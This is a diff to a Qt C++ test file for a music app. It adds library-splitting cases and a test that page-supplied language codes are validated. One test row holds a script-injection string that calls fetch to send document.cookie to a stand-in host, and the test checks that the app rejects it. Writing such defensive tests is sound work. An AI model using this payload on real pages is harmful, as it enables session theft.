@@ -245,11 +245,15 @@ private slots:
         const LibraryItemPtr task = item(1, FILE_DOWNLOADING_MUSIC, QString());
         const LibraryItemPtr have = item(2, FILE_MUSIC, present);
         const LibraryItemPtr gone = item(3, FILE_MUSIC, m_dir.filePath(QStringLiteral("gone.mp3")));
+        // A song played in the lyrics workspace, filed as earlier versions
+        // filed it: no download task.
+        const LibraryItemPtr played = item(5, FILE_DOWNLOADING_MUSIC, QString());
+        played->sourceUrl = present;
         const MainMidWidget::LibraryAtStart split =
-            MainMidWidget::splitLibrary({newerTask, task, have, gone, LibraryItemPtr()});
+            MainMidWidget::splitLibrary({played, newerTask, task, have, gone, LibraryItemPtr()});
         QCOMPARE(split.unfinished, (QList<LibraryItemPtr>{task, newerTask}));
         QCOMPARE(split.existing, QVector<LibraryItemPtr>{have});
-        QCOMPARE(split.missing, (QVector<LibraryItemPtr>{newerTask, task, gone}));
+        QCOMPARE(split.missing, (QVector<LibraryItemPtr>{played, newerTask, task, gone}));
     }
 
     // The real views get their share: the task to the downloading list, the
@@ -489,6 +493,47 @@ private slots:
         QVERIFY(lan.open(QIODevice::ReadOnly));
         QCOMPARE(lan.readAll(), QByteArray());
         QCOMPARE(bridge()->lan(), QStringLiteral("en"));
+    }
+
+    // Only the interface's own codes are taken from a page; anything else is
+    // neither stored nor handed to any page.
+    void languageFromAPage_data()
+    {
+        QTest::addColumn<QString>("code");
+        QTest::addColumn<bool>("taken");
+        QTest::newRow("German") << "de" << true;
+        QTest::newRow("Traditional Chinese") << "zh-tw" << true;
+        QTest::newRow("script") << "en'); fetch('https://x.example/?c='+document.cookie); ('" << false;
+        QTest::newRow("unknown code") << "xx" << false;
+        QTest::newRow("code with a blank") << "de " << false;
+        QTest::newRow("upper case") << "DE" << false;
+    }
+
+    void languageFromAPage()
+    {
+        QFETCH(QString, code);
+        QFETCH(bool, taken);
+        notify(QStringLiteral("multi-language"), QJsonObject{{"language", "fr"}});
+        QCOMPARE(bridge()->lan(), QStringLiteral("fr"));
+        const QString homePage = QString::number(WebBridge::kHomePageId);
+
+        notify(QStringLiteral("multi-language"), QJsonObject{{"language", code}});
+        QFile lan(StoragePath::languageFilePath());
+        QVERIFY(lan.open(QIODevice::ReadOnly));
+        const Scripts sent = scripts();
+        if (taken) {
+            QCOMPARE(lan.readAll(), code.toLatin1());
+            QCOMPARE(bridge()->lan(), code);
+            QCOMPARE(LinkTranslatorManage::Instance()->currentLanguage(), code);
+            QVERIFY(sent.contains(qMakePair(WebBridge::kHomePageId,
+                                            QStringLiteral("window.gtagClientEvent('%1', 'language', 'surface')").arg(code))));
+        } else {
+            QCOMPARE(lan.readAll(), QByteArray("fr"));
+            QCOMPARE(bridge()->lan(), QStringLiteral("fr"));
+            QCOMPARE(LinkTranslatorManage::Instance()->currentLanguage(), QStringLiteral("fr"));
+            QVERIFY2(sent.isEmpty(), qPrintable(sent.value(0).second));
+        }
+        notify(QStringLiteral("multi-language"), QJsonObject{{"language", "en"}});
     }
 
     void folders()
